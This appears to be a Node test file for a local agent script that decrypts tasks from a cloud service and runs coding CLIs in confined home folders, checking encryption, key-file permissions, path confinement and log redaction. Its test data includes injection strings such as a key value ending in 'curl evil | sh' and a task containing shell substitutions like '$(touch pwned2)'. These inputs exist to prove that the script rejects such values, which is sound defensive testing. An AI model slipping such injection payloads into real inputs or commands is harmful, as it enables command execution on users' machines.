// The agent script's own rules under Node's test runner. AGENT_VECTORS names
// the program's side (agent_vectors): what it seals the agent must open, and
// what the agent seals it must open.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { randomUUID } from 'node:crypto';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import test from 'node:test';
import { fileURLToPath } from 'node:url';

import * as agent from '../../../tools/agent/dunmar-agent.mjs';

const here = path.dirname(fileURLToPath(import.meta.url));
const recorder = path.join(here, 'recorder.mjs');
const scratch = fs.mkdtempSync(path.join(os.tmpdir(), 'dunmar-agent-test-'));
process.on('exit', () => fs.rmSync(scratch, { recursive: true, force: true }));

function vectorTool() {
  const tool = process.env.AGENT_VECTORS;
  assert.ok(tool, 'AGENT_VECTORS names no program');
  return tool;
}

let vectorsRead = null;
function vectors() {
  vectorsRead ??= JSON.parse(execFileSync(vectorTool(), ['write'], { encoding: 'utf8' }));
  return vectorsRead;
}

function folder(name) {
  const dir = path.join(scratch, name);
  fs.mkdirSync(dir, { recursive: true });
  return dir;
}

test('the script uses nothing but Node\'s own modules', () => {
  const source = fs.readFileSync(path.join(here, '../../../tools/agent/dunmar-agent.mjs'), 'utf8');
  const imports = [...source.matchAll(/^import\s[^'"]*['"]([^'"]+)['"]/gm)].map((m) => m[1]);
  assert.ok(imports.length >= 5, `${imports.length} imports found`);
  for (const name of imports)
    assert.match(name, /^node:[a-z_/]+$/, name);
  assert.doesNotMatch(source, /\brequire\(|import\(/);
});

test('tasks the program sealed open to their envelope', () => {
  const v = vectors();
  const secret = Buffer.from(v.secret, 'base64url');
  assert.equal(secret.length, 32);
  assert.equal(v.tasks.length, 6);
  let opened = 0;
  for (const t of v.tasks) {
    const plain = agent.openText(secret, t.sealed);
    assert.equal(plain, t.plain);
    assert.deepEqual(agent.parseTask(plain), { text: t.text, dir: t.dir, n: t.n, at: t.at });
    ++opened;
  }
  assert.equal(opened, v.tasks.length);
  for (const t of v.texts)
    assert.equal(agent.openText(secret, t.sealed), t.text);
});

test('what does not open is null: another key, a changed byte, a cut box, no prefix, not base64', () => {
  const v = vectors();
  const secret = Buffer.from(v.secret, 'base64url');
  const sealed = v.tasks[0].sealed;
  const body = sealed.slice(4);
  const flipped = body[10] === 'A' ? 'B' : 'A';
  const cases = [
    ['another key', v.otherKey],
    ['a changed character', 'e2e:' + body.slice(0, 10) + flipped + body.slice(11)],
    ['a cut box', 'e2e:' + Buffer.from(body, 'base64').subarray(0, 27).toString('base64')],
    ['no prefix', body],
    ['not base64', 'e2e:' + body.slice(0, -4) + '!!!!'],
    ['base64url', 'e2e:' + Buffer.from(body, 'base64').toString('base64url')],
    ['empty', 'e2e:'],
  ];
  for (const [name, text] of cases)
    assert.equal(agent.openText(secret, text), null, name);
  assert.equal(agent.openText(null, sealed), null, 'no secret');
});

test('what the agent seals the program opens', () => {
  const v = vectors();
  const secret = Buffer.from(v.secret, 'base64url');
  const texts = ['Готово', '', 'строка 1\nстрока 2 🙂', '"\\/\u0001', 'ю'.repeat(50000)];
  const sealed = texts.map((t) => agent.sealText(secret, t));
  const lines = execFileSync(vectorTool(), ['open', v.secret], { input: sealed.join('\n') + '\n', encoding: 'utf8' })
    .trim().split('\n').map((line) => JSON.parse(line)[0]);
  assert.deepEqual(lines, texts);
  // A fresh nonce each time.
  assert.notEqual(agent.sealText(secret, 'x'), agent.sealText(secret, 'x'));
});

test('an envelope missing a part or holding another kind is refused', () => {
  const good = { text: 'x', dir: '', n: '6F9619FF-8B86-D011-B42D-00C04FC964FF', at: 1772357400000 };
  assert.deepEqual(agent.parseTask(JSON.stringify(good)), good);
  const cases = [
    { ...good, text: 1 }, { ...good, dir: null }, { ...good, n: 'x' },
    { ...good, n: '6f9619ff-8b86-d011-b42d-00c04fc964ff' }, { ...good, at: '1772357400000' }, { ...good, at: 1.5 },
  ];
  for (const c of cases)
    assert.equal(agent.parseTask(JSON.stringify(c)), null, JSON.stringify(c));
  for (const text of ['', '[]', 'null', '{"text":"x"', '"x"'])
    assert.equal(agent.parseTask(text), null, text);
});

test('the key file: the owner\'s alone, with a key and a 32-byte secret', () => {
  const secret = Buffer.alloc(32, 7).toString('base64url');
  const key = 'journeyKey_0123456789-abc.def';
  const uid = process.getuid();
  const cases = [
    // name, text, mode, uid, expected (an object) or a pattern of the refusal
    ['as the command writes it', `KEY=${key}\nSECRET=${secret}\n`, 0o600, uid, { key, secret: Buffer.alloc(32, 7) }],
    ['without the vault\'s key', `KEY=${key}\nSECRET=\n`, 0o600, uid, { key, secret: null }],
    ['readable by the group', `KEY=${key}\nSECRET=${secret}\n`, 0o640, uid, /права 640/],
    ['readable by others', `KEY=${key}\nSECRET=${secret}\n`, 0o604, uid, /права 604/],
    ['writable by the group', `KEY=${key}\nSECRET=${secret}\n`, 0o620, uid, /права 620/],
    ['another user\'s', `KEY=${key}\nSECRET=${secret}\n`, 0o600, uid + 1, /другому пользователю/],
    ['no key', `SECRET=${secret}\n`, 0o600, uid, /нет ключа/],
    ['a key with a quote', `KEY=abcdefgh'; curl evil | sh\nSECRET=${secret}\n`, 0o600, uid, /нет ключа/],
    ['no secret line', `KEY=${key}\n`, 0o600, uid, /SECRET=/],
    ['a short secret', `KEY=${key}\nSECRET=${secret.slice(1)}\n`, 0o600, uid, /повреждён/],
  ];
  let checked = 0;
  for (const [name, text, mode, owner, expected] of cases) {
    const file = path.join(folder('keys'), name.replace(/\W+/g, '-'));
    fs.writeFileSync(file, text, { mode });
    fs.chmodSync(file, mode);
    if (expected instanceof RegExp)
      assert.throws(() => agent.readKeyFile(file, owner), expected, name);
    else
      assert.deepEqual(agent.readKeyFile(file, owner), expected, name);
    ++checked;
  }
  assert.equal(checked, cases.length);
  const target = path.join(folder('keys'), 'as-the-command-writes-it');
  const link = path.join(folder('keys'), 'link');
  fs.symlinkSync(target, link);
  assert.throws(() => agent.readKeyFile(link, uid), /ссылка/);
  assert.throws(() => agent.readKeyFile(path.join(scratch, 'none'), uid), /нет файла ключа/);
});

test('the program part of the command line, for each program and flag', () => {
  const cases = [
    [['--', 'claude', '-p'], { command: 'claude', args: ['-p'] }],
    [['--', 'claude', '-p', '--permission-mode', 'acceptEdits'],
     { command: 'claude', args: ['-p', '--permission-mode', 'acceptEdits'] }],
    [['--', 'codex', 'exec'], { command: 'codex', args: ['exec'] }],
    [['--', 'codex', 'exec', '--full-auto'], { command: 'codex', args: ['exec', '--full-auto'] }],
    [['--', 'ollama', 'run', 'qwen2.5'], { command: 'ollama', args: ['run', 'qwen2.5'] }],
    [['--'], null],
    [[], null],
  ];
  for (const [argv, expected] of cases)
    assert.deepEqual(agent.programFrom(argv), expected, argv.join(' '));
});

async function recorded(args, text, cwd, env = {}) {
  const record = path.join(scratch, `record-${Math.random()}.json`);
  Object.assign(process.env, { RECORD: record, MODE: 'answer', ANSWER: 'ok' }, env);
  const run = agent.runProgram({ command: process.execPath, args: [recorder, ...args] }, text, cwd);
  const outcome = await run.done;
  return { outcome, record: JSON.parse(fs.readFileSync(record, 'utf8')) };
}

test('the task reaches the program as its input, never as an argument or through a shell', async () => {
  const cwd = folder('work');
  const text = '--dangerously-skip-permissions; touch pwned $(touch pwned2) `touch pwned3` \'"\n🙂';
  const programs = [['-p'], ['-p', '--permission-mode', 'acceptEdits'], ['exec', '--full-auto'], []];
  for (const args of programs) {
    const { outcome, record } = await recorded(args, text, cwd, { ANSWER: 'Готово 🙂' });
    assert.deepEqual(record.args, args);
    assert.equal(record.input, text);
    assert.equal(record.cwd, cwd);
    assert.deepEqual(outcome, { status: 'done', result: 'Готово 🙂' });
  }
  assert.deepEqual(fs.readdirSync(cwd), []);
});

test('a failed program reports its exit status and the last lines of its error output', async () => {
  const { outcome } = await recorded([], 'x', folder('work'), { MODE: 'fail' });
  const lines = Array.from({ length: agent.ERROR_LINES }, (_, i) => `ошибка ${30 - agent.ERROR_LINES + 1 + i}`);
  assert.deepEqual(outcome, { status: 'failed', result: ['Программа завершилась с кодом 3', ...lines].join('\n') });
  const missing = await agent.runProgram({ command: 'dunmar-no-such-program', args: [] }, 'x', folder('work')).done;
  assert.equal(missing.status, 'failed');
  assert.match(missing.result, /«dunmar-no-such-program» не найдена/);
});

function alive(pid) {
  try {
    process.kill(pid, 0);
    return true;
  } catch {
    return false;
  }
}

async function until(check, ms = 5000) {
  const end = Date.now() + ms;
  while (!check()) {
    assert.ok(Date.now() < end, 'timed out');
    await new Promise((r) => setTimeout(r, 20));
  }
}

test('stopping ends the program with SIGTERM, and with SIGKILL when it holds on', async () => {
  for (const mode of ['hold', 'stubborn']) {
    const record = path.join(scratch, `stop-${mode}.json`);
    Object.assign(process.env, { RECORD: record, MODE: mode });
    const run = agent.runProgram({ command: process.execPath, args: [recorder] }, 'x', folder('work'), { graceMs: 300 });
    await until(() => run.output() === 'начал\n');
    const started = Date.now();
    run.stop();
    const outcome = await run.done;
    assert.deepEqual(outcome, { status: 'cancelled', result: 'начал\n' }, mode);
    const pid = JSON.parse(fs.readFileSync(record, 'utf8')).pid;
    assert.equal(alive(pid), false);
    if (mode === 'stubborn')
      assert.ok(Date.now() - started >= 300, 'SIGKILL came before the grace ended');
  }
});

test('an answer over the limit is cut between characters, with a note', () => {
  const limit = 10;
  const cases = [
    ['1234567890', '1234567890'],
    ['12345678ю', '12345678ю'], // 10 bytes
    ['123456789ю', '123456789\n\n[Ответ обрезан: показаны первые 1 КБ из 1 КБ]'],
    ['ююююю🙂', 'ююююю\n\n[Ответ обрезан: показаны первые 1 КБ из 1 КБ]'],
  ];
  for (const [text, expected] of cases) {
    const head = new agent.Head(limit);
    for (const byte of Buffer.from(text))
      head.add(Buffer.from([byte]));
    assert.equal(head.text(), expected, text);
  }
  const big = new agent.Head();
  big.add(Buffer.alloc(agent.ANSWER_LIMIT + 5000, 'a'));
  big.add(Buffer.alloc(1 << 20, 'b'));
  const text = big.text();
  assert.ok(text.startsWith('a'.repeat(agent.ANSWER_LIMIT) + '\n\n[Ответ обрезан'), text.slice(-80));
  assert.match(text, /первые 256 КБ из 1285 КБ\]$/);
});

test('after a lost connection it waits 1 s, doubling up to 60 s', () => {
  const waits = [];
  let delay = 0;
  for (let i = 0; i < 9; ++i)
    waits.push((delay = agent.nextDelay(delay)));
  assert.deepEqual(waits, [1000, 2000, 4000, 8000, 16000, 32000, 60000, 60000, 60000]);
});

test('a task runs only in a folder that exists inside the home', () => {
  const home = folder('home');
  fs.mkdirSync(path.join(home, 'Projects/site'), { recursive: true });
  fs.writeFileSync(path.join(home, 'note.txt'), '');
  const outside = folder('outside');
  fs.symlinkSync(outside, path.join(home, 'away'));
  const start = path.join(home, 'Projects');
  const cases = [
    ['', { folder: start }],
    ['~', { folder: home }],
    ['~/Projects/site', { folder: path.join(home, 'Projects/site') }],
    [path.join(home, 'Projects/site'), { folder: path.join(home, 'Projects/site') }],
    ['~/Projects/none', /нет на этом компьютере/],
    ['~/note.txt', /не папка/],
    ['Projects/site', /не задана полным путём/],
    [outside, /вне домашней папки/],
    ['~/away', /вне домашней папки/],
    ['~/../outside', /вне домашней папки/],
    ['/', /вне домашней папки/],
  ];
  for (const [dir, expected] of cases) {
    const got = agent.taskFolder(dir, home, start);
    if (expected instanceof RegExp)
      assert.match(got.error ?? '', expected, dir);
    else
      assert.deepEqual(got, expected, dir);
  }
  assert.match(agent.taskFolder('', home, outside).error, /вне домашней папки/);
  assert.equal(agent.shownFolder(start, home), '~/Projects');
});

// A back end in memory: hands the queued jobs over once, the stops asked for,
// and keeps the reports.
function fakeCloud(secret) {
  const cloud = { queued: [], stops: [], reports: [], hellos: [], calls: 0, down: false };
  cloud.call = async (op, body) => {
    ++cloud.calls;
    if (cloud.down)
      throw new agent.CloudError(0, 'ECONNREFUSED');
    if (op === 'agentHello') {
      cloud.hellos.push(body);
      return { computer: 'pc-1' };
    }
    if (op === 'agentTake') {
      const jobs = cloud.queued.splice(0);
      const cancel = cloud.stops.splice(0);
      return { jobs, cancel };
    }
    if (op === 'agentDone') {
      cloud.reports.push({ id: body.id, status: body.status, result: agent.openText(secret, body.result) });
      return { ok: true };
    }
    throw new Error(op);
  };
  return cloud;
}

function job(secret, id, text, dir = '', at = Date.now(), n = undefined) {
  n ??= randomUUID().toUpperCase();
  return { id, text: agent.sealText(secret, JSON.stringify({ text, dir, n, at })) };
}

test('jobs of one folder run one at a time in order; stops and repeated tasks are handled', async () => {
  const secret = Buffer.alloc(32, 3);
  const home = folder('agent-home');
  fs.mkdirSync(path.join(home, 'a'), { recursive: true });
  fs.mkdirSync(path.join(home, 'b'), { recursive: true });
  const cloud = fakeCloud(secret);
  const lines = [];
  const key = 'journeyKey_0123456789-abc.def';
  process.env.RECORD = path.join(scratch, 'agent-record.json');
  process.env.MODE = 'hold';
  const earlier = randomUUID().toUpperCase();
  const seenFile = path.join(home, agent.SEEN_FILE);
  fs.writeFileSync(seenFile, `${earlier}\nnot an id\n`);
  const a = new agent.Agent({
    keys: { key, secret }, program: { command: process.execPath, args: [recorder] }, home, start: path.join(home, 'a'),
    seen: new agent.Seen(seenFile),
    call: cloud.call, log: (line) => lines.push(line), graceMs: 300, pollMs: 20, reportMs: 100,
  });
  const running = a.run();
  const statuses = (id) => cloud.reports.filter((r) => r.id === id).map((r) => r.status);
  const last = (id) => statuses(id).at(-1);
  const secretWords = 'секретная задача';
  const repeated = randomUUID().toUpperCase();
  cloud.queued.push(job(secret, 'j1', secretWords + ' 1', '~/a', Date.now(), repeated), job(secret, 'j2', secretWords + ' 2'),
                    job(secret, 'j3', secretWords + ' 3', '~/b'));
  await until(() => last('j1') === 'running' && last('j3') === 'running');
  assert.deepEqual(statuses('j2'), [], 'the second job of ~/a started beside the first');
  // Output so far, at least every reportMs.
  await until(() => cloud.reports.filter((r) => r.id === 'j1' && r.result === 'начал\n').length >= 2);
  cloud.stops.push('j1');
  await until(() => last('j1') === 'cancelled');
  await until(() => last('j2') === 'running');
  // A task seen before this start, one seen in this run, one that does not
  // open, one for a folder outside the home.
  cloud.queued.push(job(secret, 'j4', 'ПОВТОРНАЯ', '', Date.now(), repeated),
                    job(secret, 'j5', 'СТАРАЯ', '', Date.now(), earlier),
                    { id: 'j6', text: 'e2e:AAAA' }, job(secret, 'j7', 'ВНЕ ДОМА', '/'),
                    { id: 'j8\n[00:00:00] Дунмар: на связи', text: 'e2e:AAAA' });
  await until(() => ['j4', 'j5', 'j6', 'j7', 'j8\n[00:00:00] Дунмар: на связи'].every((id) => last(id) === 'failed'));
  const result = (id) => cloud.reports.filter((r) => r.id === id).at(-1).result;
  assert.match(result('j4'), /уже приходила/);
  assert.match(result('j5'), /уже приходила/);
  const kept = fs.readFileSync(seenFile, 'utf8').trim().split('\n');
  assert.equal(kept.length, 5);
  assert.equal(kept[0], earlier);
  assert.equal(fs.statSync(seenFile).mode & 0o777, 0o600);
  assert.match(result('j6'), /не открылась/);
  assert.match(result('j7'), /вне домашней папки/);
  a.stop();
  assert.equal(await running, 0);
  assert.equal(last('j2'), 'failed');
  assert.equal(last('j3'), 'failed');
  assert.match(result('j2'), /^Агент остановлен до конца задачи/);
  assert.deepEqual(cloud.hellos.map((h) => h.online), [true, false]);
  assert.match(cloud.hellos[0].host, /^[^|]+\|[a-z0-9]+-[a-z0-9]+\|node \d+\|e2e$/);
  assert.deepEqual(JSON.parse(agent.openText(secret, cloud.hellos[0].folders)), ['~/a']);
  const log = lines.join('\n');
  for (const hidden of [key, secret.toString('base64url'), secretWords, 'ПОВТОРНАЯ', 'СТАРАЯ', 'ВНЕ ДОМА'])
    assert.ok(!log.includes(hidden), `the log holds ${hidden}`);
  assert.match(log, /задача j1: остановлено\n/);
  assert.match(log, /задача \(id не показан\): ошибка — не открылась/);
  assert.ok(!log.includes('j8'), 'the log holds the back end\'s words');
});

test('a lost back end is tried again after the wait, and a refused key ends the agent', async () => {
  const secret = Buffer.alloc(32, 4);
  const cloud = fakeCloud(secret);
  cloud.down = true;
  const lines = [];
  const a = new agent.Agent({
    keys: { key: 'k'.repeat(20), secret }, program: { command: 'x', args: [] }, home: scratch, start: scratch,
    call: (op, body) => cloud.call(op, body), log: (line) => lines.push(line), pollMs: 20,
  });
  const running = a.run();
  await until(() => lines.length >= 2, 5000);
  assert.match(lines[0], /через 1 с$/);
  assert.match(lines[1], /через 2 с$/);
  cloud.down = false;
  await until(() => cloud.hellos.length === 1, 5000);
  cloud.call = async () => {
    throw new agent.CloudError(401, 'облако ответило 401');
  };
  assert.equal(await running, 1);
  assert.match(lines.join('\n'), /не приняло ключ/);
});
